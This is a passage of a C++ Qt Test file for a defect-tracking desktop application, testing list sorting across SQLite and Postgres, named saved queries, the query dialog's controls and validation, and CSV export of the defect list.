        QVERIFY2(sortedSummaries(*w) == expected, qPrintable(QStringLiteral("query: ") + c.text));
        // The query has to be cleared before the find bar is tried. Otherwise the bar would search
        // just the rows the query had left, and the two would agree without proving anything about
        // the rows outside.
        ActionUpdater::updateAll();
        QTest::keyClick(w.get(), Qt::Key_L, Qt::ControlModifier | Qt::ShiftModifier);
        QVERIFY2(foundByFindBar(c.text) == expected, qPrintable(QStringLiteral("find: ") + c.text));
    }
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

// Every column sorts the same on both engines, texts without regard to case, both ways, by a click on its
// title; the order stays when the list is read again.
void TestListQuery::sortsAlikeOnBothEngines()
{
    HV_REQUIRE_SERVER();
    Seams seams;
    EngineProject file(QStringLiteral("sqlite"));
    EngineProject server(QStringLiteral("postgres"));
    const Demo d = fill(file);
    fill(server);
    auto a = shownMain(file);
    auto b = shownMain(server);
    QVERIFY(a && b);
    // A hidden column has no title to click, so it is shown in both windows before the loop goes
    // through all columns.
    for (TfrmHalvornMain* w : {a.get(), b.get()})
        w->dbgDefects->setColumnShown("LINKS", true); // hidden at first
    const int columns = a->dbgDefects->model()->columnCount();
    // A fixed count, so that adding a column to the list fails here and its sorting gets looked
    // at.
    QCOMPARE(columns, 15);
    for (int c = 0; c < columns; ++c) {
        const QString title = a->dbgDefects->columnTitles().at(c);
        // The first click on a new column sorts ascending and the second turns the order round.
        // The loop depends on this sequence, so there must be no other click on the same title in
        // between.
        for (const bool descending : {false, true}) {
            for (TfrmHalvornMain* w : {a.get(), b.get()}) {
                // Scrolling comes first, because the title's place is read in viewport coordinates
                // just below. A click on a column still outside the visible part would not reach
                // its title.
                w->dbgDefects->scrollTo(w->dbgDefects->model()->index(0, c));
                const QRect section(w->dbgDefects->horizontalHeader()->sectionViewportPosition(c), 0,
                                    w->dbgDefects->horizontalHeader()->sectionSize(c),
                                    w->dbgDefects->horizontalHeader()->height());
                QTest::mouseClick(w->dbgDefects->horizontalHeader()->viewport(), Qt::LeftButton, {},
                                  section.center());
                QCOMPARE(w->dbgDefects->horizontalHeader()->sortIndicatorSection(), c);
                QCOMPARE(w->dbgDefects->horizontalHeader()->sortIndicatorOrder(),
                         descending ? Qt::DescendingOrder : Qt::AscendingOrder);
            }
            // The whole order is compared by defect id, so rows with equal values in the clicked
            // column must also be in the same order on both engines.
            QVERIFY2(column(*a, "HV_DEFECT_ID") == column(*b, "HV_DEFECT_ID"), qPrintable(title));
            // The clicked column comes first; the columns clicked before it follow.
            const QString first =
                QStringLiteral("Criteria: sorted by %1%2").arg(title, descending ? " descending" : "");
            // The ending matters: "sorted by Summary" is also the start of "sorted by Summary
            // descending". So the line has to stop there or go on with ", then ", or an ascending
            // check could pass on a descending list.
            QVERIFY2(a->lblCriteria->text() == first || a->lblCriteria->text().startsWith(first + ", then "),
                     qPrintable(a->lblCriteria->text()));
        }
    }
    // Summary ascending: as people read, case and accents aside (Éclair among the e's, not after z).
    a->SortByColumn(1);
    QCOMPARE(column(*a, "DEFECT_SUMMARY_TXT"),
             (QStringList{"100% of 50_000 rows -- lost", "apple pie", "crash on load, again", "Crash on save",
                          QStringLiteral("\u00c9clair menu misdrawn"),
                          QStringLiteral("Multi\nline summary \U0001F600"), "Quote \"this\", please",
                          "zebra stripes"}));
    // Numbers as numbers, dates as dates, none first.
    a->SortByColumn(5);
    QCOMPARE(column(*a, "BUILD_DESC"),
             (QStringList{"", "1.2.0", "1.2.0", "1.2.0", "1.2.0", "10.1", "2.0", "2.0"}));
    // Shows that dates sort by value and not by their displayed text: "zebra stripes" is from
    // 12/24/2025, which as text would come after all the 2026 dates but is the earliest.
    a->SortByColumn(4);
    QCOMPARE(column(*a, "DEFECT_SUMMARY_TXT").first(), QStringLiteral("zebra stripes"));
    QCOMPARE(column(*a, "DEFECT_SUMMARY_TXT").last(), QStringLiteral("apple pie"));
    // Kept when the list is read again, also after another copy's save; the current defect stays current.
    list(*a)->locate("HV_DEFECT_ID", d.ids.value("Crash on save"));
    file.exec("update HV_DEFECT set CREATE_DATETIME = '2020-01-01 00:00:00' where DEFECT_SUMMARY_TXT = "
              "'apple pie'");
    action(*a, "actRefresh")->execute();
    QCOMPARE(column(*a, "DEFECT_SUMMARY_TXT").first(), QStringLiteral("apple pie"));
    QCOMPARE(currentSummary(*a), QStringLiteral("Crash on save"));
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

void TestListQuery::namedQuerySharedBetweenCopies()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    const Demo d = fill(p);
    // Two windows with a data module each on the same project, as two running copies have. Neither
    // tells the other about a change.
    auto first = shownMain(p);
    auto second = shownMain(p);
    TclsDefectQuery q;
    q.AssignedUsers = {d.bob};
    q.SortKeys = {{"DEFECT_SUMMARY_TXT", true}};
    // Saved through the first window's connection and user, without going through its dialog, so
    // neither window has heard of the new name yet.
    NamedQueries(*first->dataModule()->ADOCE(), first->dataModule()->UserId()).Save("Bob's", q);

    // The other copy's drop-down reads the names when it opens.
    second->cbxQueries->showPopup();
    second->cbxQueries->hidePopup();
    QCOMPARE(second->cbxQueries->count(), 1);
    QCOMPARE(second->cbxQueries->itemText(0), QStringLiteral("Bob's"));
    // Qt sends activated when a user picks an entry, not when code sets the index, so the test
    // sends it itself.
    emit second->cbxQueries->activated(0);
    QCOMPARE(second->QueryName(), QStringLiteral("Bob's"));
    // Bob has two defects assigned. Descending by summary, the accented one counts as an e and so
    // follows "zebra stripes"; by character code it would come first.
    QCOMPARE(column(*second, "DEFECT_SUMMARY_TXT"),
             (QStringList{"zebra stripes", QStringLiteral("\u00c9clair menu misdrawn")}));
    QCOMPARE(second->lblCriteria->text(),
             QStringLiteral("Criteria: assigned to Bob Builder; sorted by Summary descending"));
    // Applied by its name too, as a remembered query is; a name no project has changes nothing.
    QVERIFY(first->ApplyNamedQuery("BOB'S"));
    QCOMPARE(list(*first)->recordCount(), 2);
    QVERIFY(!first->ApplyNamedQuery("nobody's"));
    QCOMPARE(list(*first)->recordCount(), 2);
    // A click on a column title changes the order: no longer the named query as saved.
    second->SortByColumn(0);
    QVERIFY(second->QueryName().isEmpty());
    QCOMPARE(second->cbxQueries->currentIndex(), -1);
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

// The drop-down of named queries shows what there is: a query another copy removed leaves it as soon as
// it is found gone; renaming the applied query in the dialog and cancelling shows its new name.
void TestListQuery::dropDownStaysTrue()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    const Demo d = fill(p);
    auto w = shownMain(p);
    TclsDefectQuery q;
    q.AssignedUsers = {d.bob};
    NamedQueries saved(*w->dataModule()->ADOCE(), w->dataModule()->UserId());
    // Both names hold the same query, so the row count cannot tell them apart; the checks go by
    // the name shown.
    saved.Save("Mine", q);
    saved.Save("Gone", q);
    w->cbxQueries->showPopup();
    w->cbxQueries->hidePopup();
    QCOMPARE(w->cbxQueries->count(), 2);
    emit w->cbxQueries->activated(w->cbxQueries->findText("Mine"));
    QCOMPARE(w->QueryName(), QStringLiteral("Mine"));

    p.exec("delete from HV_QUERY where QUERY_NAME_TXT = 'Gone'"); // by another copy
    // The drop-down still offers "Gone" from its last reading. Choosing it has to give one
    // message, drop the entry and go back to the query that is still applied.
    emit w->cbxQueries->activated(w->cbxQueries->findText("Gone"));
    QCOMPARE(MessageDlgSeam::shown().size(), 1);
    QCOMPARE(MessageDlgSeam::shown()[0].text, QStringLiteral("There is no query named \"Gone\" any more."));
    QCOMPARE(w->cbxQueries->findText("Gone"), -1);
    QCOMPARE(w->cbxQueries->currentText(), QStringLiteral("Mine"));

    // Pushed before the action runs, because the action does not return until the dialog closes;
    // the hook works the dialog from inside that call. The cast is to a reference, so if another
    // form opened it would throw and not pass unnoticed.
    ModalHooks::push([&](Form& f) {
        auto& dialog = dynamic_cast<TfrmHVQuery&>(f);
        dialog.lstQueries->setCurrentRow(0);
        dialog.txtQueryName->setText("Ours");
        // Renaming is saved at once and is not undone by Cancel. So the window has to take over
        // the new name, although the dialog was left without applying anything.
        QTest::mouseClick(dialog.btnRename, Qt::LeftButton);
        QTest::mouseClick(dialog.btnCancel, Qt::LeftButton);
    });
    action(*w, "actQuery")->execute();
    QCOMPARE(ModalHooks::pending(), 0);
    QCOMPARE(w->QueryName(), QStringLiteral("Ours"));
    QCOMPARE(w->cbxQueries->currentText(), QStringLiteral("Ours"));
    QCOMPARE(list(*w)->recordCount(), 2);
}

void TestListQuery::queryDialog()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    const Demo d = fill(p);
    auto w = shownMain(p);
    // Wants exactly one entry with this text. A failed check inside a lambda leaves just the
    // lambda, so the test goes on, but Qt Test has already recorded the failure.
    const auto check = [](QListWidget* l, const QString& text) {
        const auto items = l->findItems(text, Qt::MatchExactly);
        QVERIFY2(items.size() == 1, qPrintable(text));
        items.first()->setCheckState(Qt::Checked);
    };

    // Compose, keep it as a named query, apply with OK.
    ModalHooks::push([&](Form& f) {
        auto& q = dynamic_cast<TfrmHVQuery&>(f);
        QCOMPARE(q.clbStatus->count(), 4); // the inactive Closed too
        check(q.clbStatus, "New (NEW)");
        check(q.clbAssignedTo, "Bob Builder");
        q.cbxSort[0]->setCurrentIndex(q.cbxSort[0]->findText("Summary"));
        q.txtQueryName->setText("Mine");
        QVERIFY(q.btnSaveAs->isEnabled());
        // Saving keeps the query under its name and leaves the dialog open; OK then applies it. As
        // the applied query is the one just saved, the window shows "Mine" as its name.
        QTest::mouseClick(q.btnSaveAs, Qt::LeftButton);
        QCOMPARE(q.lstQueries->count(), 1);
        QTest::mouseClick(q.btnOK, Qt::LeftButton);
    });
    QTest::keyClick(w.get(), Qt::Key_F, Qt::ControlModifier | Qt::ShiftModifier);
    QCOMPARE(ModalHooks::pending(), 0);
    QCOMPARE(column(*w, "DEFECT_SUMMARY_TXT"), QStringList{QStringLiteral("\u00c9clair menu misdrawn")});
    QCOMPARE(w->QueryName(), QStringLiteral("Mine"));
    QCOMPARE(w->cbxQueries->currentText(), QStringLiteral("Mine"));

    // Saving over a name asks; renaming and deleting act on the chosen one; Clear shows the whole list.
    ModalHooks::push([&](Form& f) {
        auto& q = dynamic_cast<TfrmHVQuery&>(f);
        // The dialog opens with what the window has applied, so the next tick is added to the
        // earlier conditions.
        QCOMPARE(q.Query(), w->Query());
        check(q.clbStatus, "Open (OPEN)");
        q.txtQueryName->setText("MINE");
        // Queued before the click, as the question is asked and answered within it. "MINE" counts
        // as the existing "Mine", and the question gives the saved spelling.
        MessageDlgSeam::queueAnswer(mrNo);
        QTest::mouseClick(q.btnSaveAs, Qt::LeftButton);
        QCOMPARE(MessageDlgSeam::shown().last().type, mtConfirmation);
        QCOMPARE(MessageDlgSeam::shown().last().text,
                 QStringLiteral("There is already a query named \"Mine\".  Replace it?"));
        // Read from the project again: after No, the stored query must still have NEW alone,
        // without the OPEN ticked above.
        QCOMPARE(NamedQueries(*w->dataModule()->ADOCE(), 1).Load("Mine")->Statuses, QStringList{"NEW"});
        q.lstQueries->setCurrentRow(0);
        q.txtQueryName->setText("Ours");
        QTest::mouseClick(q.btnRename, Qt::LeftButton);
        QCOMPARE(q.lstQueries->item(0)->text(), QStringLiteral("Ours"));
        q.txtQueryName->setText("Theirs");
        QTest::mouseClick(q.btnSaveAs, Qt::LeftButton);
        QCOMPARE(q.lstQueries->count(), 2);
        // Row 1 is "Theirs", the second of the two names, so deleting it leaves "Ours", which is
        // checked once the dialog has closed.
        q.lstQueries->setCurrentRow(1);
        MessageDlgSeam::queueAnswer(mrYes);
        QTest::mouseClick(q.btnDelete, Qt::LeftButton);
        QCOMPARE(MessageDlgSeam::shown().last().text,
                 QStringLiteral("Are you sure you wish to delete this record?"));
        QCOMPARE(q.lstQueries->count(), 1);
        // Clear also ends the dialog, so nothing else is clicked in this hook; the calling action
        // then returns and the whole list of eight is back.
        QTest::mouseClick(q.btnClear, Qt::LeftButton);
    });
    action(*w, "actQuery")->execute();
    QCOMPARE(ModalHooks::pending(), 0);
    QCOMPARE(NamedQueries(*w->dataModule()->ADOCE(), 1).Names(), QStringList{"Ours"});
    QCOMPARE(w->lblCriteria->text(), QStringLiteral("Criteria: N/A"));
    QCOMPARE(list(*w)->recordCount(), 8);
    QVERIFY(w->QueryName().isEmpty());

    // Cancel changes nothing; a blank name is refused with a message.
    ModalHooks::push([&](Form& f) {
        auto& q = dynamic_cast<TfrmHVQuery&>(f);
        check(q.clbFoundInBuild, "10.1");
        q.txtQueryName->setText(" ");
        q.SaveQueryAs();
        QCOMPARE(MessageDlgSeam::shown().last().text, QStringLiteral("A query needs a name."));
        // A paste that reaches a box's limit takes whole characters, never half of one.
        const QString emoji = QStringLiteral("\U0001F600");
        for (EditBox* box : {q.txtText, q.txtQueryName}) {
            // Leaves room for one more character. Each emoji is two UTF-16 units, so a limit
            // counted in units would cut the first in half. Of the two pasted, one whole emoji
            // must go in and the second must stay out. With a limit of 50 that is 49 letters and
            // one emoji.
            const QString start(box->maxLength() - 1, QLatin1Char('x'));
            box->setText(start);
            box->end(false);
            box->insert(emoji + emoji);
            QCOMPARE(box->text(), start + emoji);
        }
        QTest::mouseClick(q.btnCancel, Qt::LeftButton);
    });
    action(*w, "actQuery")->execute();
    QCOMPARE(list(*w)->recordCount(), 8);
    Q_UNUSED(d);
}

// Codes by description with the code beside, users by full name, builds in the order they were made;
// inactive ones marked; each list shows ten entries and grows with the dialog.
void TestListQuery::dialogListsReadInOrder()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    fill(p);
    // An inactive user whose name starts with an accented letter. It must be sorted among the a's,
    // between Administrator and ann Arbor, and by character code it would come last.
    p.exec("insert into HV_USER (USER_LOGIN_NAME, USER_FULL_NAME, ACTIVE_FLAG) values ('zed', "
           "'\u00c1lvaro Zed', 'N')");
    // Made last, so it must be listed last, although both as text and as a number it would come
    // earlier.
    p.exec("insert into HV_BUILD (BUILD_NUMBER_TXT, BUILD_USER_ID) values ('1.10', 1)");
    auto w = shownMain(p);
    // Built directly and not opened as a modal dialog, so no hook is needed and the test can read
    // its lists at leisure.
    TfrmHVQuery q(w.get(), w->dataModule());
    const auto texts = [](const QListWidget* l) {
        QStringList out;
        for (int i = 0; i < l->count(); ++i)
            out << l->item(i)->text();
        return out;
    };
    QCOMPARE(texts(q.clbStatus),
             (QStringList{"Closed (CLSD) (inactive)", "Fixed (FIXD)", "New (NEW)", "Open (OPEN)"}));
    QCOMPARE(texts(q.clbSeverity), (QStringList{"High (HIGH)", "low (LOW)"}));
    QCOMPARE(texts(q.clbModule), (QStringList{"Core (CORE)", "user interface (UI)"}));
    const QStringList users = {"Administrator", QStringLiteral("\u00c1lvaro Zed (inactive)"), "ann Arbor",
                               "Bob Builder"};
    QCOMPARE(texts(q.clbAssignedTo), users);
    QCOMPARE(texts(q.clbFoundBy), users);
    QCOMPARE(texts(q.clbFoundInBuild), (QStringList{"1.2.0", "2.0", "10.1", "1.10"}));
    QCOMPARE(texts(q.clbFixedInBuild), texts(q.clbFoundInBuild));

    // The lists get their real heights when the window has been laid out, so they are measured
    // after it is exposed and not before.
    q.show();
    QVERIFY(QTest::qWaitForWindowExposed(&q));
    QList<int> heights;
    // Picks the lists by the start of their object names; a new list named otherwise would not be
    // measured. The count of nine below guards against a list that goes missing.
    for (const QListWidget* l : q.findChildren<QListWidget*>(QRegularExpression("^clb"))) {
        QVERIFY2(l->viewport()->height() >= 10 * l->sizeHintForRow(0), qPrintable(l->objectName()));
        heights << l->height();
    }
    QCOMPARE(heights.size(), 9);
    q.resize(q.width(), q.height() + 300);
    // Lets the layout react to the new size. Both searches for children give the same order, so
    // each list is compared with its own earlier height; of the 300 added pixels, each must gain
    // more than 50.
    QCoreApplication::processEvents();
    const QList<QListWidget*> lists = q.findChildren<QListWidget*>(QRegularExpression("^clb"));
    for (int i = 0; i < lists.size(); ++i)
        QVERIFY2(lists[i]->height() > heights[i] + 50, qPrintable(lists[i]->objectName()));
}

// A date range whose start is after its end is refused in the dialog, with the reason, not applied as
// an empty list.
void TestListQuery::reversedRangeRefused()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    fill(p);
    auto w = shownMain(p);
    ModalHooks::push([&](Form& f) {
        auto& q = dynamic_cast<TfrmHVQuery&>(f);
        QVERIFY(q.btnOK->isEnabled());
        QVERIFY(q.lblProblem->text().isEmpty());
        // Both ends must be ticked for a range to exist. From 03/05 to 03/01 is reversed, and the
        // problem line, OK and Save As must all answer at once, without a click.
        q.chkUpdatedFrom->setChecked(true);
        q.dtpUpdatedFrom->setDate(QDate(2026, 3, 5));
        q.chkUpdatedTo->setChecked(true);
        q.dtpUpdatedTo->setDate(QDate(2026, 3, 1));
        QVERIFY(!q.btnOK->isEnabled());
        QCOMPARE(q.lblProblem->text(), QStringLiteral("The Last updated range starts after it ends."));
        // Gives the query a name, so that a missing name cannot be the reason why Save As is
        // unavailable.
        q.txtQueryName->setText("Backwards");
        QVERIFY(!q.btnSaveAs->isEnabled());
        QTest::keyClick(&q, Qt::Key_Return); // the default button is unavailable: nothing happens
        QVERIFY(q.isVisible());
        // One day is a range; the line goes and OK comes back.
        q.dtpUpdatedTo->setDate(QDate(2026, 3, 5));
        QVERIFY(q.btnOK->isEnabled());
        QVERIFY(q.lblProblem->text().isEmpty());
        // The second range is tried after the first has been put right, so the message must name
        // Created and can hold nothing left over from the other.
        q.chkCreatedFrom->setChecked(true);
        q.dtpCreatedFrom->setDate(QDate(2026, 2, 1));
        q.chkCreatedTo->setChecked(true);
        q.dtpCreatedTo->setDate(QDate(2026, 1, 31));
        QCOMPARE(q.lblProblem->text(), QStringLiteral("The Created range starts after it ends."));
        QTest::mouseClick(q.btnCancel, Qt::LeftButton);
    });
    action(*w, "actQuery")->execute();
    QCOMPARE(ModalHooks::pending(), 0);
    QCOMPARE(list(*w)->recordCount(), 8);
    QCOMPARE(w->lblCriteria->text(), QStringLiteral("Criteria: N/A"));
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

// Each control of the dialog goes into its own part of the query, and a query comes back into the same
// controls.
void TestListQuery::dialogControlsComposeEveryCondition()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    const Demo d = fill(p);
    auto w = shownMain(p);
    // Similar controls get different values on purpose: Bob is assigned but Ann is the finder, and
    // the found build differs from the fixed one. A control wired to its neighbour's condition
    // would then show up in the comparison.
    TclsDefectQuery expected;
    expected.Statuses = {"OPEN"};
    expected.Severities = {"LOW"};
    expected.Priorities = {"P1"};
    expected.Resolutions = {"DONE"};
    expected.Modules = {"UI"};
    expected.AssignedUsers = {d.bob};
    expected.CreateUsers = {d.ann};
    expected.FoundInBuilds = {d.build20};
    expected.FixedInBuilds = {d.build101};
    expected.Text = QStringLiteral("caf\u00e9");
    expected.CreatedFrom = QDate(2026, 1, 2);
    expected.UpdatedTo = QDate(2026, 3, 4);
    expected.Blocks = true;
    expected.HasLinks = true;
    expected.SortKeys = {{"PRIORITY_DESC", true}, {"HV_DEFECT_ID", false}};

    TfrmHVQuery q(w.get(), w->dataModule());
    const QList<std::pair<QListWidget*, QString>> ticks = {
        {q.clbStatus, "Open (OPEN)"},         {q.clbSeverity, "low (LOW)"},
        {q.clbPriority, "Urgent (P1)"},       {q.clbResolution, "Done (DONE)"},
        {q.clbModule, "user interface (UI)"}, {q.clbAssignedTo, "Bob Builder"},
        {q.clbFoundBy, "ann Arbor"},          {q.clbFoundInBuild, "2.0"},
        {q.clbFixedInBuild, "10.1"}};
    for (const auto& [list, text] : ticks) {
        const auto items = list->findItems(text, Qt::MatchExactly);
        QVERIFY2(items.size() == 1, qPrintable(text));
        items.first()->setCheckState(Qt::Checked);
    }
    type(q.txtText, expected.Text);
    // A date box can be used once its own check box is ticked; this is tried with a real click
    // before the date is set.
    QVERIFY(!q.dtpCreatedFrom->isEnabled());
    QTest::mouseClick(q.chkCreatedFrom, Qt::LeftButton);
    QVERIFY(q.dtpCreatedFrom->isEnabled());
    q.dtpCreatedFrom->setDate(expected.CreatedFrom);
    q.chkUpdatedTo->setChecked(true);
    q.dtpUpdatedTo->setDate(expected.UpdatedTo);
    // The box holds a date but its tick is missing, so the query must not have a CreatedTo. The
    // expected query leaves it unset.
    q.dtpCreatedTo->setDate(QDate(2020, 1, 1)); // unticked: no condition
    QTest::mouseClick(q.chkBlocks, Qt::LeftButton);
    q.chkHasLinks->setChecked(true);
    q.cbxSort[0]->setCurrentIndex(q.cbxSort[0]->findText("Priority"));
    q.cbxSortDirection[0]->setCurrentIndex(q.cbxSortDirection[0]->findText("Descending"));
    q.cbxSort[1]->setCurrentIndex(q.cbxSort[1]->findText("Defect ID"));
    // Priority is already the first sort key, so naming it a third time is dropped: the expected
    // query has two keys, and the dialog filled from it later shows the third box at its first
    // entry.
    q.cbxSort[2]->setCurrentIndex(q.cbxSort[2]->findText("Priority")); // a column once only
    QCOMPARE(q.Query(), expected);

    // The way back, in a second dialog so that nothing ticked in the first can help. Filling it
    // from the query and reading it out must give the same query.
    TfrmHVQuery again(w.get(), w->dataModule());
    again.SetQuery(expected);
    QCOMPARE(again.Query(), expected);
    QVERIFY(again.chkCreatedFrom->isChecked() && again.dtpCreatedFrom->isEnabled());
    QVERIFY(!again.chkUpdatedFrom->isChecked() && !again.dtpUpdatedFrom->isEnabled());
    QCOMPARE(again.cbxSortDirection[0]->currentText(), QStringLiteral("Descending"));
    QCOMPARE(again.cbxSort[2]->currentIndex(), 0); // "(none)"
    // An empty query has to undo what the previous one set, ticks, dates and sort keys alike.
    again.SetQuery({});
    QCOMPARE(again.Query(), TclsDefectQuery());
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

void TestListQuery::savedFormRoundTrips()
{
    TclsDefectQuery q;
    // Quotes, a backslash and an accented letter test the escaping of the saved text, and the user
    // ids are out of order because their order must be kept too.
    q.Statuses = {"NEW", QStringLiteral("\u00c9\"'")};
    q.AssignedUsers = {3, 1};
    q.FixedInBuilds = {7};
    q.Text = "a \"b\" \\ %";
    q.CreatedFrom = QDate(2026, 2, 28);
    q.UpdatedTo = QDate(2026, 3, 1);
    q.BlockedByOpen = true;
    q.Duplicate = true;
    q.SortKeys = {{"PRIORITY_DESC", true}, {"HV_DEFECT_ID", false}};
    QCOMPARE(TclsDefectQuery::FromText(q.ToText()), q);
    // Members that are not in the text mean no condition, so an empty object is an empty query.
    QCOMPARE(TclsDefectQuery::FromText("{}"), TclsDefectQuery());
    // Empty text, a list in place of an object, a number among texts, an unreadable date, a number
    // for a yes or no, and text that is not JSON. Each must be refused as a whole with an
    // exception, not read as a query with fewer conditions.
    for (const char* bad :
         {"", "[1]", "{\"statuses\":[1]}", "{\"createdFrom\":\"yesterday\"}", "{\"hasLinks\":1}", "not json"})
        QVERIFY_THROWS_EXCEPTION(DatabaseError, TclsDefectQuery::FromText(QString::fromLatin1(bad)));
}

// An older project opened while another copy held the write lock has no named-query table: the list
// re-reads and the Query dialog opens all the same.
// A named query whose text the engine refuses to look for (SQLite takes a LIKE pattern of at most 50,000
// bytes) says so, and the list, the criteria line and the drop-down stay on the query they showed.
void TestListQuery::refusedQueryLeavesTheListAsItWas()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    fill(p);
    auto w = shownMain(p);
    TclsDefectQuery open;
    open.Statuses = {"OPEN"};
    TclsDefectQuery refused; // more bound values than SQLite takes in one statement
    // The values are S0 to S299999, each bound as a parameter of its own. Saving such a query
    // works; the refusal comes when the list is read with it.
    for (int i = 0; i < 300000; ++i)
        refused.Statuses << QStringLiteral("S%1").arg(i);
    NamedQueries queries(*w->dataModule()->ADOCE(), w->dataModule()->UserId());
    queries.Save("Open ones", open);
    queries.Save("Too long", refused);
    QVERIFY(w->ApplyNamedQuery("Open ones"));
    // Taken while the good query is applied. All that follows is compared with this state.
    const int rows = list(*w)->recordCount();
    const QString criteria = w->lblCriteria->text();
    QVERIFY(rows > 0);

    w->cbxQueries->showPopup();
    w->cbxQueries->hidePopup();
    const int index = w->cbxQueries->findText("Too long");
    QVERIFY(index >= 0);
    // Sets the index as well as sending the signal, because after a user's choice the box already
    // shows the new name. The last check can then prove that it was put back to "Open ones".
    w->cbxQueries->setCurrentIndex(index);
    emit w->cbxQueries->activated(index);
    QCOMPARE(MessageDlgSeam::shown().size(), 1);
    QVERIFY2(MessageDlgSeam::shown().first().text.startsWith("The list cannot be read with this query: "),
             qPrintable(MessageDlgSeam::shown().first().text));
    QCOMPARE(MessageDlgSeam::shown().first().type, mtError);
    // The failed reading must not leave the dataset closed: the list is open again, with the rows
    // of the earlier query.
    QVERIFY(list(*w)->active());
    QCOMPARE(list(*w)->recordCount(), rows);
    QCOMPARE(w->lblCriteria->text(), criteria);
    QCOMPARE(w->QueryName(), QStringLiteral("Open ones"));
    QCOMPARE(w->cbxQueries->currentText(), QStringLiteral("Open ones"));
}

void TestListQuery::projectWithoutNamedQueries()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    fill(p);
    p.changeTables({"drop table HV_QUERY"});
    // Declared outside the block so that the window lives on after the lock is gone.
    std::unique_ptr<TfrmHalvornMain> w;
    {
        Connection holder;
        holder.open(p.location());
        // The second connection holds the write lock while the window opens, so the missing table
        // cannot be added at that moment. At the end of the block the lock is released first and
        // then its connection closed.
        WriteTransaction lock(holder);
        w = shownMain(p);
    }
    QVERIFY(w);
    // Proves the starting point: if opening had made the table after all, the checks below would
    // say nothing about a project without it.
    QCOMPARE(p.scalar("select count(*) from sqlite_master where name = 'HV_QUERY'").toInt(), 0);
    p.exec("insert into HV_DEFECT (DEFECT_SUMMARY_TXT) values ('from another copy')");
    QTest::keyClick(w.get(), Qt::Key_F5);
    QVERIFY(column(*w, "DEFECT_SUMMARY_TXT").contains("from another copy"));
    QVERIFY(MessageDlgSeam::shown().isEmpty());

    // Set inside the hook and checked afterwards, to show that the dialog did open and not that
    // the action quietly did nothing.
    bool shown = false;
    ModalHooks::push([&](Form& f) {
        auto& dialog = dynamic_cast<TfrmHVQuery&>(f);
        shown = true;
        QCOMPARE(dialog.lstQueries->count(), 0);
        f.close();
    });
    action(*w, "actQuery")->execute();
    QVERIFY(shown);
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

// ---- export, print, help, keys ----

class TestListOutput : public QObject
{
    Q_OBJECT
private slots:
    void exportsAsShown();
    void formulaCellsAreWrittenAsText_data();
    void formulaCellsAreWrittenAsText();
    void cancelledExportLeavesNoFile();
    void printsLongListToPdf();
    void printsEveryCharacterShown();
    void savesPdfInOneStep();
    void helpWindow();
    void listKeys();
};

void TestListOutput::exportsAsShown()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    fill(p);
    auto w = shownMain(p);
    // The list as shown: sorted, a column moved and one hidden.
    w->SortByColumn(1);
    QHeaderView* titles = w->dbgDefects->horizontalHeader();
    // Moves the third column, Module, to the front, ahead of Defect ID. Moving goes by visible
    // position, while hiding in the next line goes by the column's own number, which does not
    // change when columns move.
    titles->moveSection(2, 0);
    titles->hideSection(13);
    const QString file = QDir(p.dir()).filePath("list.csv");
    FileChooserSeam::queueAnswer(file);
    QTest::keyClick(w.get(), Qt::Key_E, Qt::ControlModifier);
    const QByteArray bytes = TestSupport::readFile(file);
    // The file starts with the UTF-8 byte order mark. Titles may be quoted or not, as both are
    // valid CSV; what matters is that the moved column comes first.
    QVERIFY(bytes.startsWith("\xEF\xBB\xBF\"Module\",\"Defect ID\"") ||
            bytes.startsWith("\xEF\xBB\xBFModule,Defect ID,"));
    QVERIFY(bytes.endsWith("\r\n"));
    // Leaves out the three bytes of the mark, which would otherwise become part of the first
    // title. Nine rows are the titles and the eight defects.
    const QList<QStringList> rows = parseCsv(QString::fromUtf8(bytes.mid(3)));
    QCOMPARE(rows.size(), 9);
    QStringList titlesShown;
    // Goes by visible position and turns each into the column's own number, so that the titles are
    // gathered in the order on the screen, without the hidden one.
    for (int v = 0; v < titles->count(); ++v)
        if (!titles->isSectionHidden(titles->logicalIndex(v)))
            titlesShown << w->dbgDefects->columnTitles().at(titles->logicalIndex(v));
    QCOMPARE(rows.first(), titlesShown);
    QVERIFY(!rows.first().contains("Last Updated On"));
    // Cell for cell as the grid shows them, dates in the form spreadsheets read.
    QAbstractItemModel* grid = w->dbgDefects->model();
    for (int r = 0; r < grid->rowCount(); ++r) {
        QStringList shown;
        for (int v = 0; v < titles->count(); ++v) {
            const int c = titles->logicalIndex(v);
            if (titles->isSectionHidden(c))
                continue;
            const Field* f = w->dbgDefects->columnField(c);
            // Dates are the one kind not written as displayed: the file has the stored form, year
            // first, taken from the raw value. The other cells must equal the grid's text.
            shown << (f->kind() == FieldKind::DateTime ? Field::storageDateText(list(*w)->rawValueAt(r, *f))
                                                       : grid->data(grid->index(r, c)).toString());
        }
        // Shifted by one because the first row of the file holds the titles.
        QCOMPARE(rows[r + 1], shown);
    }
    QVERIFY(bytes.contains("\"Quote \"\"this\"\", please\""));
    // The line break within a summary stays a single LF inside the quotes, unlike the CR LF that
    // ends a row.
    QVERIFY(bytes.contains(QStringLiteral("\"Multi\nline summary \U0001F600\"").toUtf8()));
    QVERIFY(bytes.contains(",2026-02-10 16:45:00,"));
    QVERIFY(bytes.contains(",,")); // an empty cell
    QCOMPARE(FileChooserSeam::asked().last().caption, QStringLiteral("Export"));
    QVERIFY(w->sbrMain->currentMessage().contains(file));
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

void TestListOutput::formulaCellsAreWrittenAsText_data()
{
    QTest::addColumn<bool>("asShown");
    QTest::newRow("safe for spreadsheets") << false;
    QTest::newRow("cells exactly as shown") << true;
}

// A summary that a spreadsheet would run as a formula is written with a leading ' unless the user
// chose cells exactly as shown; the choice is offered again at the next export.
